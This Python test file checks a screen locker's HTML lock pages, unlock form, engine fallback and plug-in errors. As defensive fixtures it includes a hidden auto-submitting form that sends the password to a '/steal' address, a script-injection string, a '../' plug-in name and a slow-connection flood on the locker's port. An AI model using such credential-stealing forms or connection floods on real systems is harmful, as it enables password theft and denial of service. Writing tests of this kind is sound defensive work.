"""HTML layouts in the real browser engine, on the private two-monitor desktop: a page of the test's
own is substituted into its "~" copy and shown over both covered monitors; the password typed into
its form unlocks, also while another program holds every connection slot of port 8777; a wrong one
keeps the lock and is logged; a page-command link posts its word; when the engine's render process
is killed the lock stays covered, falls back to the SLF layout and still unlocks; "-goto" with an
address shows that page of an in-test web server in the lock; the page's plug-ins that cannot start
are named in the day log and show the red error box above the page, and one that ends with an error
at once is named in the day log. The engine is a module of its own that the first lock loads:
nothing of it is in memory in the tray, and without it an HTML layout gives way to the SLF layout."""
import http.server
import os
import re
import shutil
import signal
import socket
import threading
import time
import unittest

from desktop import MONITORS, RED, Xvfb, parse_ppm, wait_covered, wait_uncovered
from harness import BROWSER_MODULE, Sandbox, descendant_pids, http_get, query_text, wait_for
from locked_desktop import SOURCE_LAYOUTS, LockedDesktopTest, locker_settings
from test_plugins import FIXTURE
from test_slow_attacks import SlowClient, timed_query

PASSWORD = "html pass 7"
AWAY = "<script>document.title='x'</script> & <!--BRIVAKPLUGIN x 1 2 3 4-->"
# The page's own colour, so that a screenshot tells it from the black lock screen.
PAGE_RGB = (0x12, 0x34, 0xAB)
# The unlock message's place, styled by the page (the lock puts it after the form that has none).
MESSAGE_RGB = (0xFF, 0x80, 0x00)
PAGE = """<!DOCTYPE html>
<html><head><meta charset="utf-8"><title>Test page</title>
<style>body {{ margin: 0; background: rgb{rgb}; color: white; font: 20px sans-serif; }}
#leave {{ position: absolute; left: 0; top: 0; width: 300px; height: 200px; display: block; background: #00aa00; }}
form {{ position: absolute; left: 400px; top: 300px; }}
.brivak-unlock-message {{ display: block; width: 400px; height: 60px; background: rgb{msg}; color: black; }}</style></head>
<body>
<a id="leave" href="http://127.0.0.1:8777/leavemessage">leave</a>
<p id="host">%computername%</p><p id="away">%AwayMessage%</p><p>%messagecount%</p>
<form name="f" method="get" action="http://127.0.0.1:8777/unlock">
<input type="password" name="s_password"><input type="submit" value="Unlock"></form>
</body></html>
""".format(rgb=PAGE_RGB, msg=MESSAGE_RGB)
# The "-goto" page of the in-test web server, in a colour of its own, with the same unlock form.
ADDRESS_RGB = (0x2E, 0x8B, 0x57)
ADDRESS_PAGE = PAGE.replace("rgb{}".format(PAGE_RGB), "rgb{}".format(ADDRESS_RGB)).replace(
    "%computername%", "served page")


# The red box of a plug-in that did not start.
ERROR_BOX_RGB = (0xCC, 0x00, 0x00)
# Plug-in declarations of a page that cannot start, each with its day-log reason and error number.
FAILING_PLUGINS = [
    ("noexec", "the file may not be run (no execute permission, or not a file)", 5),
    ("badinterp", "the system could not start it", 11),
    ("missing", "no such file in the plug-in folder", 2),
    ("../recorder", "a plug-in name may not be empty or hold \"/\" or \"..\"", 3),
]


def engine_process(pid):
    """The engine's argv of process `pid`, or None when it is not one of the engine's processes."""
    try:
        with open(f"/proc/{pid}/cmdline", "rb") as f:
            argv = f.read().split(b"\0")
    except OSError:
        return None
    return argv if argv and argv[0].endswith(b"QtWebEngineProcess") else None


def engine_mapped(pid):
    """The files of the browser engine (its module, QtWebEngine) mapped into process `pid`."""
    with open(f"/proc/{pid}/maps", encoding="utf-8", errors="replace") as f:
        names = {line.split()[-1] for line in f if "/" in line}
    return sorted(n for n in names if n.endswith(BROWSER_MODULE) or "libQt6WebEngine" in n)


def parent_of(pid):
    with open(f"/proc/{pid}/stat", encoding="ascii", errors="replace") as f:
        return int(f.read().rsplit(")", 1)[1].split()[1])


def renderer_pids(pid):
    """The engine's render processes below `pid`: started as "--type=renderer", or forked by the
    engine's zygote (they keep the zygote's command line then)."""
    pids = []
    for child in descendant_pids(pid):
        argv = engine_process(child)
        if argv is None:
            continue
        try:
            forked = engine_process(parent_of(child)) is not None
        except (OSError, IndexError, ValueError):
            continue
        if b"--type=renderer" in argv or forked:
            pids.append(child)
    return pids


class HtmlLayoutTest(LockedDesktopTest):
    def setUp(self):
        super().setUp()
        self.pages = os.path.join(self.box.root, "pages")
        os.makedirs(self.pages)
        self.layout = os.path.join(self.pages, "test page.html")
        self.copy = os.path.join(self.pages, "~test page.html")
        with open(self.layout, "w", encoding="utf-8") as f:
            f.write(PAGE)
        self.box.write_registry(locker_settings(
            PASSWORD, General={"LayoutMode": "1", "LayoutFile": self.layout},
            Messages={"DefaultAwayMessage": AWAY, "promptForAwayMsg": "0"},
            Logging={"LogBadPasswords": "1", "LogBrivakExit": "1"}))

    def page_pixels(self, rgb_colour=PAGE_RGB):
        """Pixels of the test page's colour (or `rgb_colour`) on the primary monitor."""
        width, height, rgb = self.desktop.screenshot()
        _, left, top, w, h = MONITORS[0]
        colour = bytes(rgb_colour)
        count = 0
        for y in range(top, top + h, 16):
            row = rgb[(y * width + left) * 3:(y * width + left + w) * 3]
            count += sum(1 for x in range(0, w, 16) if row[x * 3:x * 3 + 3] == colour)
        return count

    def start_page(self):
        self.proc = self.box.start_locker()
        wait_covered(self.desktop, timeout=30)
        wait_for(lambda: self.page_pixels() > 0 or self.proc.poll() is not None, 30,
                 what="the test page painted")
        self.assertIsNone(self.proc.poll(), self.box.output(self.proc))
        self.assertEqual(self.desktop.monitor_red(), [0, 0], "no pixel of the desktop shows")
        return self.proc

    def colour_pixels(self, rgb_colour, rect):
        """Pixels of exactly `rgb_colour` in `rect` (left, top, width, height) of the root window."""
        width, _, rgb = self.desktop.screenshot()
        left, top, w, h = rect
        colour = bytes(rgb_colour)
        return sum(1 for y in range(top, top + h) for x in range(left, left + w)
                   if rgb[(y * width + x) * 3:(y * width + x) * 3 + 3] == colour)

    def type_password(self, text):
        self.desktop.type_text(text)
        self.desktop.key("Return")

    def test_the_typed_password_unlocks_even_with_every_server_slot_held(self):
        self.start_page()
        # The copy holds the values of the lower-case tags, text escaped; the layout is untouched.
        with open(self.copy, encoding="utf-8") as f:
            copy = f.read()
        self.assertNotIn("%computername%", copy)
        self.assertIn(f'<p id="host">{socket.gethostname()}</p>', copy)
        self.assertIn("&lt;script&gt;", copy)
        self.assertIn("&lt;!--BRIVAKPLUGIN", copy)
        self.assertNotIn("<script>document.title", copy)
        self.assertIn("0 Messages", copy)
        with open(self.layout, encoding="utf-8") as f:
            self.assertEqual(f.read(), PAGE)

        holder = SlowClient("headers", "127.0.0.1", 300).start()
        self.addCleanup(holder.stop)
        wait_for(lambda: len(holder.socks) >= 200, 20, what="the connections held")
        answered = timed_query(timeout=2.0)
        print(f"\n  /query from 127.0.0.1 while {len(holder.socks)} connections are held: "
              f"{'answered' if answered is not None else 'not answered'}", flush=True)
        self.type_password(PASSWORD)
        wait_uncovered(self.desktop, timeout=20)
        holder.stop()
        self.box.wait_log("Unlocked with the password typed at the keyboard")
        self.assertFalse(os.path.exists(self.copy), "the copy goes with the lock")
        self.assertIsNone(self.proc.poll(), "the locker goes on in the tray")

    def test_a_wrong_password_is_said_in_the_page_and_the_page_stays_while_unlocking(self):
        self.start_page()
        self.assertEqual(self.page_pixels(MESSAGE_RGB), 0, "no message before a password")
        self.type_password("not it")
        self.box.wait_log("Wrong password typed at the keyboard")
        wait_for(lambda: any("Incorrect username/password entered for user" in t for t in self.box.log_texts()),
                 15, what="the security event")
        # The refusal is said in the page itself (the message's place, after the form), and no
        # window opens over the lock: no box, no red icon, every monitor covered.
        wait_for(lambda: self.page_pixels(MESSAGE_RGB) > 0, 10, what="the message in the page")
        self.assertEqual(self.desktop.monitor_red(), [0, 0])
        self.assertGreater(self.page_pixels(), 0, "the page is still shown")
        self.assertNotIn("Brivak Shutdown", self.box.log_texts())
        self.assertNotIn("Unsuccessful Shutdown attempt by remote address 127.0.0.1", self.box.log_texts())
        # The field is empty and has the keys again: the password typed next unlocks, and until the
        # covers go no reply page (white, the engine's plain text) takes the lock page's place.
        self.type_password(PASSWORD)
        white = bytes((255, 255, 255))
        deadline = time.monotonic() + 20
        while True:
            self.assertLess(time.monotonic(), deadline, "the unlock")
            width, _, rgb = self.desktop.screenshot()
            if rgb == bytes(RED) * (len(rgb) // 3):
                break
            _, left, top, w, h = MONITORS[0]
            samples = [rgb[((y * width) + x) * 3:((y * width) + x) * 3 + 3]
                       for y in range(top, top + h, 32) for x in range(left, left + w, 32)]
            self.assertLess(sum(1 for p in samples if p == white), len(samples) // 2,
                            "a white reply page in place of the lock page")
        self.box.wait_log("Unlocked with the password typed at the keyboard")

    def test_a_page_command_link_posts_its_word(self):
        self.start_page()
        self.desktop.run("xdotool", "mousemove", "100", "100", "click", "1")
        self.box.wait_output(self.proc, "Request to leave message from HTML page")
        self.box.wait_output(self.proc, "leavemessage")
        self.assertEqual(self.desktop.monitor_red(), [0, 0])
        self.assertIsNone(self.proc.poll())

    def test_a_post_form_is_answered_in_process_too_and_a_stranger_gets_no_password(self):
        # A form that posts, and a second one that would send the password to another address.
        with open(self.layout, "w", encoding="utf-8") as f:
            f.write(PAGE.replace('method="get"', 'method="post"').replace(
                "</body>", '<form name="g" method="post" action="http://127.0.0.2:9/steal">'
                '<input type="password" name="s_password" value="x"></form>'
                "<script>setTimeout(function () { document.forms['g'].submit(); }, 10);</script></body>"))
        self.start_page()
        wait_for(lambda: "Refused a form that sends the password to http://127.0.0.2:9/steal" in self.box.log_texts(),
                 10, what="the refused form")
        self.type_password(PASSWORD)
        wait_uncovered(self.desktop, timeout=20)
        self.box.wait_log("Unlocked with the password typed at the keyboard")

    def test_an_engine_that_cannot_start_gives_the_slf_layout(self):
        self.box.extra_env["QTWEBENGINEPROCESS_PATH"] = os.path.join(self.box.root, "no-such-helper")
        self.proc = self.box.start_locker()
        wait_covered(self.desktop, timeout=30)
        self.box.wait_output(self.proc, "The browser engine cannot start")
        self.box.wait_output(self.proc, "Reverting to simple.ini")
        self.assertTrue(any(t.startswith("The browser engine cannot start") for t in self.box.log_texts()))
        wait_for(lambda: self.desktop.keyboard_grab_status() == 1, 10, what="the lock's keyboard grab")
        self.type_password(PASSWORD)
        wait_uncovered(self.desktop, timeout=20)

    def test_the_engine_is_loaded_by_the_first_lock_and_not_in_the_tray(self):
        self.proc = self.box.start_locker("-tray")
        self.assertEqual(engine_mapped(self.proc.pid), [], "nothing of the browser engine in the tray")
        http_get("/lock?" + query_text(s_username="", s_password=PASSWORD))
        wait_covered(self.desktop, timeout=30)
        wait_for(lambda: self.page_pixels() > 0, 30, what="the test page painted")
        mapped = engine_mapped(self.proc.pid)
        self.assertTrue(any(n.endswith("/" + BROWSER_MODULE) for n in mapped), mapped)
        self.assertTrue(any("libQt6WebEngineCore" in n for n in mapped), mapped)
        self.type_password(PASSWORD)

    def assert_slf_without_the_module(self):
        """A lock of an HTML layout whose engine module cannot be loaded: every monitor covered, the
        SLF layout, the reasons on the console and in the day log, and the password unlocks."""
        self.proc = self.box.start_locker()
        wait_covered(self.desktop, timeout=30)
        self.box.wait_output(self.proc, "The browser engine cannot be loaded: ")
        self.box.wait_output(self.proc, "The browser engine cannot start")
        self.box.wait_output(self.proc, "Reverting to simple.ini")
        texts = self.box.log_texts()
        loaded = [t for t in texts if t.startswith("The browser engine cannot be loaded: ")]
        self.assertTrue(loaded and self.box.browser_module in loaded[0], texts)
        self.assertTrue(any(t.startswith("The browser engine cannot start") for t in texts), texts)
        self.assertEqual(self.desktop.monitor_red(), [0, 0], "every monitor stays covered")
        self.assertIsNone(self.proc.poll())
        wait_for(lambda: self.desktop.keyboard_grab_status() == 1, 10, what="the lock's keyboard grab")
        self.type_password(PASSWORD)
        wait_uncovered(self.desktop, timeout=20)

    def test_a_missing_engine_module_gives_the_slf_layout(self):
        os.remove(self.box.browser_module)
        self.assert_slf_without_the_module()

    def test_an_engine_module_that_is_no_library_gives_the_slf_layout(self):
        with open(self.box.browser_module, "w", encoding="ascii") as f:
            f.write("not a library\n")
        self.assert_slf_without_the_module()

    def test_a_killed_render_process_falls_back_to_slf_and_still_unlocks(self):
        self.start_page()
        renderers = wait_for(lambda: renderer_pids(self.proc.pid), 10, what="the engine's render process")
        killed_at = time.monotonic()
        for pid in renderers:
            os.kill(pid, signal.SIGKILL)
        wait_for(lambda: "The HTML layout cannot be shown (the render process ended" in self.box.output(self.proc),
                 5, interval=0.01, what="the fallback")
        fallback_s = time.monotonic() - killed_at
        print(f"\n  fallback to the SLF layout {fallback_s * 1000:.0f} ms after the kill", flush=True)
        self.assertLess(fallback_s, 1.0)
        self.assertEqual(self.desktop.monitor_red(), [0, 0], "every monitor stays covered")
        wait_for(lambda: self.page_pixels() == 0, 5, what="the page gone")
        self.assertTrue(any(t.startswith("The HTML layout cannot be shown (the render process ended")
                            for t in self.box.log_texts()))
        self.type_password(PASSWORD)
        wait_uncovered(self.desktop, timeout=20)
        self.box.wait_log("Brivak Shutdown")

    def test_plugins_that_fail_are_in_the_day_log_and_those_that_cannot_start_show_the_red_box(self):
        folder = os.path.join(self.box.bin_dir, "Plugins")
        os.makedirs(folder)
        shutil.copy2(FIXTURE, os.path.join(folder, "recorder"))
        shutil.copy2(FIXTURE, os.path.join(self.box.bin_dir, "recorder"))  # what "../recorder" names
        with open(os.path.join(folder, "noexec"), "w", encoding="utf-8") as f:
            f.write("#!/bin/sh\nexit 0\n")
        with open(os.path.join(folder, "badinterp"), "w", encoding="utf-8") as f:
            f.write("#!/no/such/interpreter\n")
        os.chmod(os.path.join(folder, "badinterp"), 0o755)
        with open(os.path.join(folder, "quitter"), "w", encoding="utf-8") as f:
            f.write("#!/bin/sh\nexit 3\n")
        os.chmod(os.path.join(folder, "quitter"), 0o755)
        declarations = "".join(f"<!--BRIVAKPLUGIN {name} {n}-->" for n, (name, _, _) in enumerate(FAILING_PLUGINS))
        with open(self.layout, "w", encoding="utf-8") as f:
            f.write(PAGE.replace("</body>", "<!--BRIVAKPLUGIN recorder 7 8--><!--BRIVAKPLUGIN quitter 9-->" +
                                 declarations + "</body>"))
        self.start_page()
        # The plug-in that can start runs; the page goes on loading past the others.
        calls = os.path.join(folder, "calls.txt")
        wait_for(lambda: os.path.exists(calls), 10, what="the recorder's start")
        with open(calls, encoding="utf-8") as f:
            self.assertEqual(f.read().split("|")[:3], ["recorder", "3", "BRIVAK_START_PLUGIN 7 8"])
        self.assertFalse(os.path.exists(os.path.join(self.box.bin_dir, "calls.txt")))
        for name, reason, number in FAILING_PLUGINS:
            with self.subTest(plugin=name):
                line = f"Plug-in {folder}/{name} not started: {reason} (Plugin Error #{number})"
                self.box.wait_log(line)
                self.assertIn(line, self.box.output(self.proc))
                self.assertEqual(self.box.log_texts().count(line), 1)
        # The one that started and ended with an error at once.
        self.box.wait_log(f"Plug-in {folder}/quitter ended within 1 s of its start with exit status 3")
        # The red box of the last one, at (10, 10) of the lock screen, above the page.
        _, left, top, _, _ = MONITORS[0]
        wait_for(lambda: self.colour_pixels(ERROR_BOX_RGB, (left + 10, top + 10, 100, 100)) > 5000, 10,
                 what="the red error box above the page")
        self.assertEqual(self.colour_pixels(ERROR_BOX_RGB, (left + 120, top + 10, 100, 100)), 0)
        self.assertGreater(self.page_pixels(), 0)
        self.desktop.save_png(os.path.join(os.environ.get("BRIVAK_BUILD_DIR", self.box.root), "screenshots",
                                           "html-plugin-error.png"))
        self.type_password(PASSWORD)
        wait_uncovered(self.desktop, timeout=20)
        self.box.wait_log("Brivak Shutdown")

    def serve_page(self, body):
        """A web server on 127.0.0.1 (port 0) serving `body` as /page.html for the rest of the test;
        returns the list of the requests it got, as (path, User-Agent)."""
        requests = []

        class Handler(http.server.BaseHTTPRequestHandler):
            def do_GET(self):
                requests.append((self.path, self.headers.get("User-Agent", "")))
                data = body.encode("utf-8") if self.path == "/page.html" else b"not here"
                self.send_response(200 if self.path == "/page.html" else 404)
                self.send_header("Content-Type", "text/html; charset=utf-8")
                self.send_header("Content-Length", str(len(data)))
                self.end_headers()
                self.wfile.write(data)

            def log_message(self, *args):
                pass

        server = http.server.ThreadingHTTPServer(("127.0.0.1", 0), Handler)
        thread = threading.Thread(target=server.serve_forever, daemon=True)
        thread.start()
        self.addCleanup(thread.join, 5)
        self.addCleanup(server.server_close)
        self.addCleanup(server.shutdown)
        return f"http://127.0.0.1:{server.server_address[1]}/page.html", requests

    def test_goto_an_address_shows_that_page_in_the_lock_and_its_form_unlocks(self):
        url, requests = self.serve_page(ADDRESS_PAGE)
        started = time.monotonic()
        self.proc = self.box.start_locker("-goto", url)
        wait_covered(self.desktop, timeout=30)
        wait_for(lambda: self.page_pixels(ADDRESS_RGB) > 0 or self.proc.poll() is not None, 30,
                 what="the served page painted")
        self.assertIsNone(self.proc.poll(), self.box.output(self.proc))
        # The engine asked for it, with the layout browser's user agent; the layout is not shown.
        self.assertIn("/page.html", [path for path, _ in requests])
        self.assertTrue(all("Firefox/3.0.3" in agent for _, agent in requests), requests)
        self.assertEqual(self.page_pixels(), 0, "the configured layout's page is not shown")
        self.assertEqual(self.desktop.monitor_red(), [0, 0], "no pixel of the desktop shows")
        # It stays: the layout's 5-s load deadline passes without a fallback to the SLF layout.
        wait_for(lambda: time.monotonic() - started > 6 or "cannot be shown" in self.box.output(self.proc),
                 10, interval=0.1, what="the load deadline to pass")
        self.assertNotIn("The HTML layout cannot be shown", self.box.output(self.proc))
        self.assertGreater(self.page_pixels(ADDRESS_RGB), 0, "the served page is still shown")
        # Its unlock form is answered in process like the layout's.
        self.type_password(PASSWORD)
        wait_uncovered(self.desktop, timeout=20)
        self.box.wait_log("Unlocked with the password typed at the keyboard")
        self.assertIsNone(self.proc.poll(), "the locker goes on in the tray")


class ShippedLayoutTest(unittest.TestCase):
    """The shipped default layout, as a first start chooses it, on one monitor of each common size;
    the screenshots go to screenshots/ in the build folder."""

    def shoot(self, width, height):
        screen = Xvfb(width, height).start()
        box = Sandbox(display=screen.display)
        try:
            self.shoot_on(screen, box, width, height)
        finally:
            box.close()  # the next size's locker needs the ports
            screen.stop()

    def shoot_on(self, screen, box, width, height):
        shutil.copytree(SOURCE_LAYOUTS, os.path.join(box.bin_dir, "layouts"))
        settings = locker_settings(PASSWORD, Messages={"DefaultAwayMessage": "Back at 3 <b>pm</b>",
                                                       "promptForAwayMsg": "0"})
        del settings["General"]  # the first start's own choice
        box.write_registry({**settings, "General": {"LayoutMode": "1"}})
        proc = box.start_locker()

        def painted():
            w, h, rgb = parse_ppm(screen.run("import", "-window", "root", "-depth", "8", "ppm:-").stdout)
            centre = (h // 3 * w + w // 2) * 3
            return rgb[centre:centre + 3] not in (b"\0\0\0", b"\xff\0\0") and proc.poll() is None

        wait_for(painted, 30, interval=0.2, what="the shipped layout painted")
        copy = os.path.join(box.app_data, "layouts", "html", "~bluegeneric.html")
        with open(copy, encoding="utf-8") as f:
            text = f.read()
        self.assertIsNone(re.search(r"%[A-Za-z]+%", text), "every tag of the page is substituted")
        self.assertIn("Back at 3 &lt;b&gt;pm&lt;/b&gt;", text)
        wait_for(lambda: "Loading HTML layout" in box.output(proc), 5, what="the HTML layout")
        folder = os.path.join(os.environ.get("BRIVAK_BUILD_DIR", box.root), "screenshots")
        os.makedirs(folder, exist_ok=True)
        screen.run("import", "-window", "root", os.path.join(folder, f"bluegeneric-{width}x{height}.png"))
        http_get("/unlock?" + query_text(s_username="", s_password=PASSWORD))
        wait_for(lambda: not os.path.exists(copy), 20, what="the end of the lock")

    def test_bluegeneric_at_1280x1024_and_1920x1080(self):
        for width, height in ((1280, 1024), (1920, 1080)):
            with self.subTest(size=f"{width}x{height}"):
                self.shoot(width, height)


if __name__ == "__main__":
    unittest.main()
